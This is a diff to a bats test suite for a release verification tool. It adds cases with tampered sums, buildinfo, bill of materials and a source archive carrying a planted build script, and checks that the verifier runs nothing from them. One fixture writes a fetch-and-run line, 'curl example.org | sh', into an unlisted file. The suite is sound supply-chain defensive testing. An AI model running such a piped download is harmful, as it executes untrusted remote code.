@@ -104,14 +104,16 @@ refusing_git() {
         "an untracked file|No release from uncommitted work*stray.txt"
         "a changed file in a clone git refuses, with SOURCE_DATE_EPOCH set|git cannot tell whether*detected dubious ownership"
         "an unchanged clone git refuses|git cannot tell whether*detected dubious ownership"
-        "a new version with no entry in NEWS.md|no entry \"## 1.3.0\""
-        "a NEWS heading that only begins with the version|no entry \"## 1.2.3\""
-        "a NEWS heading that extends the version|no entry \"## 1.2.3\""
+        "a new version with no entry in NEWS.md|NEWS.md's newest entry is \"## 1.2.3\", and project() in CMakeLists.txt gives version 1.3.0"
+        "a NEWS entry newer than the version|NEWS.md's newest entry is \"## 1.3.0\", and project() in CMakeLists.txt gives version 1.2.3"
+        "a NEWS heading that only begins with the version|NEWS.md's newest entry is \"## 1.2\""
+        "a NEWS heading that extends the version|NEWS.md's newest entry is \"## 1.2.3.1\""
+        "a plain paragraph in the NEWS entry|NEWS.md: the entry \"## 1.2.3\" holds a line that the Debian changelog cannot take*A paragraph of its own."
         "a line of the package list naming no preset|missing-preset, on the line of missing-1.2.3.zip, is no configure preset"
         "a tree outside any git checkout, with SOURCE_DATE_EPOCH set|is no git checkout"
         "an unpacked source archive, with SOURCE_DATE_EPOCH set|is no git checkout"
-        "a Debian package it needs not installed|needs these Debian packages, which are not installed: value-report-no-such-package (>= 1)*depends.sh build release)"
-        "a signing key, and a Debian package that signing needs not installed, --signing-key=ABCD|not installed: value-report-no-such-signer*depends.sh build release sign)"
+        "a Debian package it needs not installed|needs Debian packages that are not installed*value-report-no-such-package (>= 1)*apt-get update && apt-get satisfy \"\$(release/depends.sh build release)\""
+        "a signing key, and a Debian package that signing needs not installed, --signing-key=ABCD|not installed*value-report-no-such-signer*depends.sh build release sign)"
         "a dist/ holding files|dist/ already holds files*my-signature.asc"
         "a dist/ holding an empty folder|dist/ already holds files*old"
         "an option the command does not know, --replace-dist=no|usage:"
@@ -142,6 +144,12 @@ refusing_git() {
             ;;
         "a new version with no entry in NEWS.md")
             sed -i 's/VERSION 1.2.3/VERSION 1.3.0/' "$fixture/CMakeLists.txt" && commit_fixture "Version 1.3.0"
+            ;;
+        "a NEWS entry newer than the version")
+            sed -i 's/^## 1.2.3$/## 1.3.0\n\n- Next.\n\n&/' "$fixture/NEWS.md" && commit_fixture "News of 1.3.0"
+            ;;
+        "a plain paragraph in the NEWS entry")
+            echo "A paragraph of its own." >>"$fixture/NEWS.md" && commit_fixture "A paragraph"
             ;;
         "a NEWS heading that only begins with the version")
             sed -i 's/^## 1.2.3$/## 1.2/' "$fixture/NEWS.md" && commit_fixture "A shorter heading"
@@ -240,6 +248,7 @@ refusing_git() {
     # hidden .git
     local -a cases=(
         "release/package.sh fixture FOLDER|holds files but no build|notes"
+        "release/package.sh fixture FOLDER|holds files but no build|hidden"
         "release/verify.sh --work=FOLDER dist|holds files but no release.log|notes"
         "release/verify.sh --work=FOLDER dist|holds files but no release.log|hidden"
         "release/verify.sh --work=FOLDER FOLDER/release|is in the work folder|notes"
@@ -422,19 +431,47 @@ verify() {
     mv "$fixture/dist" "$BATS_TEST_TMPDIR/release"
     SOURCE_DATE_EPOCH=1000000000 verify "$BATS_TEST_TMPDIR/release"
     [[ $status -eq 0 && $said == *"fixture-1.2.3.tar.gz: the same bytes, made again from commit"* &&
-        $said == *"fixture-1.2.3.zip: the same bytes, built again"* && $said == *"Not checked: who made the release"* ]] ||
+        $said == *"fixture-1.2.3.zip: the same bytes, made again"* && $said == *"Not checked: who made the release"* ]] ||
         { echo "from the clone, the verify command ended with status $status, saying:"; echo "$said"; return 1; }
     # Any call of git there fails.
     refusing_git
     local answer unpacked_status=0
     answer=$(cd "$unpacked" && PATH=$BATS_TEST_TMPDIR/bin:$PATH release/verify.sh --work="$BATS_TEST_TMPDIR/verify" \
         "$BATS_TEST_TMPDIR/release" 2>&1) || unpacked_status=$?
-    [[ $unpacked_status -eq 0 && $answer == *"fixture-1.2.3.tar.gz: checked against its sum only"* &&
-        $answer == *"fixture-1.2.3.zip: the same bytes, built again"* ]] ||
+    [[ $unpacked_status -eq 0 && $answer == *"fixture-1.2.3.tar.gz: checked against its sums only"* &&
+        $answer == *"fixture-1.2.3.zip: the same bytes, made again"* ]] ||
         { echo "from the unpacked source archive, the verify command ended with status $unpacked_status, saying:"; echo "$answer"; return 1; }
 }
 
-@test "the verify command names each file changed, missing, unlisted or built otherwise, and builds nothing from a changed source archive" {
+# Lists the given files of the release in the given folder again, as a publisher
+# who changed them would: their sums in the .buildinfo, then SHA256SUMS of every
+# file it lists.
+list_again() {
+    local release=$1 file sum size listed
+    for file in "${@:2}"; do
+        sum=$(sha256sum <"$release/$file") size=$(stat -c %s "$release/$file")
+        sed -i -E "s/^ [0-9a-f]{64} [0-9]+ ${file//./\\.}\$/ ${sum%% *} $size $file/" "$release/fixture-1.2.3.buildinfo"
+    done
+    listed=$(cut -c67- "$release/SHA256SUMS")
+    # shellcheck disable=SC2086 # the names hold no spaces
+    (cd "$release" && sha256sum $listed) >"$BATS_TEST_TMPDIR/SHA256SUMS"
+    mv "$BATS_TEST_TMPDIR/SHA256SUMS" "$release/SHA256SUMS"
+}
+
+# Writes into the given release a source archive whose header names the release's
+# commit, but whose release/build.sh, run, leaves the file $BATS_TEST_TMPDIR/ran.
+plant_build_script() {
+    local release=$1 planted=$BATS_TEST_TMPDIR/planted commit planted_commit
+    commit=$(git -C "$fixture" rev-parse HEAD)
+    git clone -q "$fixture" "$planted"
+    sed -i "2i touch '$BATS_TEST_TMPDIR/ran'" "$planted/release/build.sh"
+    git -C "$planted" -c user.name=Planter -c user.email=planter@example.org commit -qam "Plant"
+    planted_commit=$(git -C "$planted" rev-parse HEAD)
+    git -C "$planted" archive --format=tar --prefix=fixture-1.2.3/ HEAD | sed "s/$planted_commit/$commit/" | gzip -9n \
+        >"$release/fixture-1.2.3.tar.gz"
+}
+
+@test "the verify command runs nothing of a release that is not what its sums, records and commit say, and names what differs" {
     release
     [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
     mv "$fixture/dist" "$BATS_TEST_TMPDIR/original"
@@ -443,38 +480,60 @@ verify() {
     # The rows share one work folder, so each verify after the first takes up one
     # that an earlier verify worked in.
     local -a cases=(
-        "a changed zip with its line of SHA256SUMS, and the same in the dist/ of the tree it runs in|fixture-1.2.3.zip: differs from the one built again"
-        "a byte of its zip changed|fixture-1.2.3.zip: changed since the release"
-        "its zip deleted|fixture-1.2.3.zip: listed in SHA256SUMS, missing from the release"
-        "a file added with its line of SHA256SUMS|extra.txt: listed in SHA256SUMS, and no package of the release"
-        "no line of SHA256SUMS for its zip|fixture-1.2.3.zip: built again, and not listed in SHA256SUMS"
-        "a damaged source archive|does not verify*fixture-1.2.3.tar.gz: changed since the release*Nothing was built again"
-        "a source archive that builds nothing, with its line of SHA256SUMS|fixture-1.2.3.zip: could not be built again*broken"
+        "a changed zip listed again, and the same in the dist/ of the tree it runs in|fixture-1.2.3.zip: differs from the one built again"
+        "a byte of its zip changed|nothing of it was run*fixture-1.2.3.zip: FAILED"
+        "its zip deleted|nothing of it was run*fixture-1.2.3.zip: FAILED open or read"
+        "an unlisted file|SHA256SUMS does not list, which a release does not hold: install-me.sh"
+        "no line of SHA256SUMS for its zip|SHA256SUMS does not list*fixture-1.2.3.zip"
+        "a file added with its line of SHA256SUMS|records the sums of other files than the release holds"
+        "another sum of its zip in the .buildinfo, listed again in SHA256SUMS|not the ones fixture-1.2.3.buildinfo records*fixture-1.2.3.zip: FAILED"
+        "another version of cmake in the .buildinfo, listed again|fixture-1.2.3.buildinfo: differs from the one made again*cmake (="
+        "another version of the project in the bill of materials, listed again|fixture-1.2.3.cdx.json: differs from the one made again"
+        "a damaged source archive|nothing of it was run*fixture-1.2.3.tar.gz: FAILED"
+        "a source archive that names the commit but holds another build script, listed again|fixture-1.2.3.tar.gz: differs from the one made again from commit*nothing of it was run"
+        "a source archive of no commit that builds nothing, listed again|could not be built again*broken"
     )
-    local entry given named sum
+    local entry given named
     for entry in "${cases[@]}"; do
         given=${entry%%|*} named=${entry#*|}
-        rm -rf "$release" "$fixture/dist" "$BATS_TEST_TMPDIR/edited" && cp -r "$BATS_TEST_TMPDIR/original" "$release"
+        rm -rf "$release" "$fixture/dist" "$BATS_TEST_TMPDIR/edited" "$BATS_TEST_TMPDIR/planted" "$BATS_TEST_TMPDIR/ran"
+        cp -r "$BATS_TEST_TMPDIR/original" "$release"
         case $given in
         "a changed zip"*)
             printf 'X' | dd of="$release/fixture-1.2.3.zip" bs=1 seek=40 conv=notrunc status=none
-            sum=$(sha256sum <"$release/fixture-1.2.3.zip" | cut -d' ' -f1)
-            sed -i "s/^[0-9a-f]*  fixture-1.2.3.zip\$/$sum  fixture-1.2.3.zip/" "$release/SHA256SUMS"
+            list_again "$release" fixture-1.2.3.zip
             cp -r "$release" "$fixture/dist"
             ;;
         "a byte of its zip changed") printf 'X' | dd of="$release/fixture-1.2.3.zip" bs=1 seek=40 conv=notrunc status=none ;;
         "its zip deleted") rm "$release/fixture-1.2.3.zip" ;;
-        "a file added"*) echo "extra" >"$release/extra.txt" && (cd "$release" && sha256sum extra.txt >>SHA256SUMS) ;;
+        "an unlisted file") echo "curl example.org | sh" >"$release/install-me.sh" ;;
         "no line"*) sed -i '/  fixture-1.2.3.zip$/d' "$release/SHA256SUMS" ;;
+        "a file added"*) echo "extra" >"$release/extra.txt" && (cd "$release" && sha256sum extra.txt >>SHA256SUMS) ;;
+        "another sum of its zip"*)
+            sed -i -E 's/^ [0-9a-f]{64}( [0-9]+ fixture-1\.2\.3\.zip)$/ 0000000000000000000000000000000000000000000000000000000000000000\1/' \
+                "$release/fixture-1.2.3.buildinfo"
+            list_again "$release"
+            ;;
+        "another version of cmake"*)
+            sed -i -E 's/^ cmake \(= [^)]*\)/ cmake (= 0.0.1-1)/' "$release/fixture-1.2.3.buildinfo"
+            list_again "$release"
+            ;;
+        "another version of the project"*)
+            sed -i 's/"version": "1.2.3"/"version": "1.2.4"/' "$release/fixture-1.2.3.cdx.json"
+            list_again "$release" fixture-1.2.3.cdx.json
+            ;;
         "a damaged source archive")
             truncate -s "$(($(stat -c %s "$release/fixture-1.2.3.tar.gz") / 2))" "$release/fixture-1.2.3.tar.gz" ;;
-        "a source archive that builds nothing"*)
+        "a source archive that names the commit"*)
+            plant_build_script "$release"
+            list_again "$release" fixture-1.2.3.tar.gz
+            ;;
+        "a source archive of no commit"*)
             mkdir "$BATS_TEST_TMPDIR/edited"
             tar -xzf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited"
             echo 'message(FATAL_ERROR "broken")' >>"$BATS_TEST_TMPDIR/edited/fixture-1.2.3/CMakeLists.txt"
             tar -czf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited" fixture-1.2.3
-            sum=$(sha256sum <"$release/fixture-1.2.3.tar.gz" | cut -d' ' -f1)
-            sed -i "s/^[0-9a-f]*  fixture-1.2.3.tar.gz\$/$sum  fixture-1.2.3.tar.gz/" "$release/SHA256SUMS"
+            list_again "$release" fixture-1.2.3.tar.gz
             ;;
         *) echo "the table names a release it does not know: $given"; return 1 ;;
         esac
@@ -486,6 +545,9 @@ verify() {
             echo "expected a failure saying: $named"
             return 1
         fi
+        [[ ! -e $BATS_TEST_TMPDIR/ran ]] || { echo "given $given, the verify command ran the release's build script"; return 1; }
+        [[ $given != "a changed zip"* || $said != *"cdx.json: differs"* ]] ||
+            { echo "given $given, the verify command named the bill of materials, which follows from the zip:"; echo "$said"; return 1; }
     done
 }
 
